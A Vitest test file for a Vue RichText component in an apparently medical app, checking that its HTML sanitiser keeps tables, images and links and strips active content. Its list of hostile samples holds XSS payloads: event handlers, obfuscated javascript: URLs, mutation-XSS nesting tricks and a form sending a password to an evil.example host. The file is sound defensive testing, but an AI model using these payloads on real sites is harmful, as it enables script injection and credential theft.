// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'

function render(html: string) {
  const wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  return { wrapper, el: wrapper.element as HTMLElement }
}

// Every element and attribute left after sanitising, to assert on what survived.
function inventory(el: HTMLElement) {
  const tags = new Set<string>()
  const attrs = new Set<string>()
  for (const node of el.querySelectorAll('*')) {
    tags.add(node.tagName.toLowerCase())
    for (const a of node.attributes) attrs.add(`${a.name}=${a.value}`)
  }
  return { tags: [...tags], attrs: [...attrs] }
}

const allowedTags = new Set(['p', 'br', 'span', 'div', 'b', 'strong', 'i', 'em', 'u', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6',
  'ul', 'ol', 'li', 'table', 'thead', 'tbody', 'tr', 'th', 'td', 'img', 'a'])

describe('RichText sanitising', () => {
  it('keeps text, table, picture and link markup', () => {
    const { el } = render(
      '<h3>通知</h3><p>请于<b>周一</b>到<em>门诊</em>就诊<br>谢谢</p>' +
        '<table><thead><tr><th colspan="2">项目</th></tr></thead><tbody><tr><td>血常规</td><td>12.5</td></tr></tbody></table>' +
        '<ul><li>一</li></ul><img src="https://img.example/a.png" alt="图" width="100">' +
        '<img src="data:image/png;base64,iVBORw0KGgo="><a href="https://pages/patient/patientList?a=1&amp;b=2">患者</a>',
    )
    expect(el.querySelector('h3')?.textContent).toBe('通知')
    expect(el.querySelector('th')?.getAttribute('colspan')).toBe('2')
    expect(el.querySelector('img')?.getAttribute('width')).toBe('100')
    expect(el.querySelectorAll('img')[0].getAttribute('src')).toBe('https://img.example/a.png')
    expect(el.querySelectorAll('img')[1].getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=')
    expect(el.querySelector('a')?.getAttribute('href')).toBe('https://pages/patient/patientList?a=1&b=2')
    expect(el.textContent).toContain('请于周一到门诊就诊谢谢')
  })

  // each sample either ran script or navigated somewhere in some browser or sanitiser
  const hostile = [
    '<img src=x onerror=alert(1)>',
    '<img src="https://a.example/x.png" onerror="alert(1)" onload="alert(2)">',
    '<p onclick="alert(1)" onmouseover="alert(2)">x</p>',
    '<a href="javascript:alert(1)">x</a>',
    '<a href="JaVaScRiPt:alert(1)">x</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
    '<a href="&#x6A;avascript&colon;alert(1)">x</a>',
    '<a href="java&#x09;script:alert(1)">x</a>',
    '<a href=" javascript:alert(1)">x</a>',
    '<a href="vbscript:msgbox(1)">x</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
    '<a href="//evil.example/">x</a>',
    '<a href="/pages/login/index" target="_top">x</a>',
    '<img src="data:text/html,<script>alert(1)</script>">',
    '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    '<img src="javascript:alert(1)">',
    '<img src="http://img.example/a.png">',
    '<img srcset="javascript:alert(1) 1x">',
    '<script>alert(1)</script>',
    '<svg><script>alert(1)</script></svg>',
    '<svg onload=alert(1)><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<style>body{display:none}</style><p>x</p>',
    '<link rel="stylesheet" href="https://evil.example/x.css">',
    '<p style="position:fixed;inset:0;background:url(javascript:alert(1))">x</p>',
    '<div class="van-overlay" id="app">x</div>',
    '<form action="https://evil.example/steal"><input name="pwd"><button>go</button></form>',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
    '<base href="https://evil.example/">',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    '<math><mi><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=alert(1)>">',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    '<template><img src=x onerror=alert(1)></template>',
    '<p data-x="1" aria-label="y" name="z" tabindex="0">x</p>',
  ]

  it.each([
    ['http://img.example/a.png', null],
    ['http://127.0.0.1:5174/a.png', null],
    ['http://127.0.0.1:5173/uploadfiles/keshi/a.jpg', 'http://127.0.0.1:5173/uploadfiles/keshi/a.jpg'],
  ])('a plain-http picture %s is kept only from the page\'s own origin', (src, kept) => {
    const { el, wrapper } = render(`<img src="${src}">`)
    expect(el.querySelector('img')?.getAttribute('src') ?? null).toBe(kept)
    wrapper.unmount()
  })

  it.each(hostile)('%s leaves nothing active', (html) => {
    const { el, wrapper } = render(html)
    const { tags, attrs } = inventory(el)
    expect(tags.filter((t) => !allowedTags.has(t))).toEqual([])
    for (const attr of attrs) {
      const [name, ...rest] = attr.split('=')
      const value = rest.join('=')
      expect(['href', 'src', 'alt', 'title', 'width', 'height', 'colspan', 'rowspan']).toContain(name)
      if (name === 'href') expect(value).toMatch(/^https?:\/\//i)
      if (name === 'src') expect(value).toMatch(/^(https?:\/\/|data:image\/(png|jpe?g|gif|webp|bmp)[;,])/i)
    }
    // nothing that could hold script reached the page outside the component either
    expect(document.querySelector('script, iframe, style, object, embed, form, base, meta')).toBeNull()
    wrapper.unmount()
  })
})

describe('RichText links', () => {
  it('emits the href of a tapped link instead of following it', async () => {
    const { el, wrapper } = render('<p>请看<a href="https://pages/patient/patientList"><b>这里</b></a></p>')
    const inner = el.querySelector('b') as HTMLElement
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    inner.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    expect(wrapper.emitted('link')).toEqual([['https://pages/patient/patientList']])
    wrapper.unmount()
  })

  it('a link whose address was removed does nothing', () => {
    const { el, wrapper } = render('<a href="javascript:alert(1)">x</a><p>text</p>')
    ;(el.querySelector('a') as HTMLElement).click()
    ;(el.querySelector('p') as HTMLElement).click()
    expect(wrapper.emitted('link')).toBeUndefined()
    wrapper.unmount()
  })

  it('renders again when the html changes, and survives a missing value', async () => {
    const { el, wrapper } = render('<p>一</p>')
    await wrapper.setProps({ html: '<p>二</p><img src=x onerror=alert(1)>' })
    expect(el.innerHTML).toBe('<p>二</p><img>')
    await wrapper.setProps({ html: null })
    expect(el.innerHTML).toBe('')
    wrapper.unmount()
  })
})
